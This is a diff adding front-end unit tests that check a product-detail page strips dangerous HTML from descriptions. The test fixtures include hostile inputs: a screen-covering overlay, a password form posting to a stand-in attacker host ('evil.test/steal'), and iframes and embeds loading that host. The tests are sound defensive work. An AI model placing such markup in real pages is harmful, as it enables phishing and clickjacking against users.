@@ -112,6 +112,62 @@ describe('GoodsDetailPage', () => {
     expect(picture?.style.width).toBe('100%');
   });
 
+  it.each([
+    {
+      name: 'an inline style that covers the app',
+      html: '<div style="position:fixed;inset:0;z-index:99999">cover</div>',
+      gone: /style=|position|z-index/,
+    },
+    {
+      name: 'a form with a password field',
+      html:
+        '<form action="https://evil.test/steal" method="post">' +
+        '<input type="password" name="p"><button>go</button>' +
+        '<textarea></textarea><select><option>x</option></select></form>',
+      gone: /<form|<input|<button|<textarea|<select|evil\.test/,
+    },
+    {
+      name: 'an image map link',
+      html:
+        '<img src="https://img.test/m.png" usemap="#m">' +
+        '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.test"></map>',
+      gone: /<map|<area|usemap|evil\.test/,
+    },
+    {
+      name: 'frames and plugins',
+      html:
+        '<iframe src="https://evil.test"></iframe><object data="https://evil.test/x"></object>' +
+        '<embed src="https://evil.test/y">',
+      gone: /<iframe|<object|<embed|evil\.test/,
+    },
+  ])('drops $name from a description', async ({ html, gone }) => {
+    const { container } = await openDetail(makeGoods({ content: html }));
+    const box = container.querySelector('.goods-detail__description');
+    expect(box?.innerHTML).not.toMatch(gone);
+    for (const picture of box?.querySelectorAll('img') ?? [])
+      expect(picture.getAttribute('style')).toBe('width: 100%;');
+  });
+
+  it('a link in the description opens outside the app and the page stays', async () => {
+    const open = vi.spyOn(window, 'open').mockReturnValue(null);
+    const { container } = await openDetail(
+      makeGoods({
+        content:
+          '<p><a href="https://shop.test/x" target="_self"><b>more</b></a></p>',
+      }),
+    );
+    const bold = container.querySelector('.goods-detail__description b');
+    if (!bold) throw new Error('no link');
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+    bold.dispatchEvent(click);
+    expect(click.defaultPrevented).toBe(true);
+    expect(open).toHaveBeenCalledWith(
+      'https://shop.test/x',
+      '_blank',
+      'noopener,noreferrer',
+    );
+  });
+
   it('fades the header in as the page scrolls and shows the name once it is solid', async () => {
     const { container } = await openDetail();
     const scroller = container.querySelector('.goods-detail__scroll');
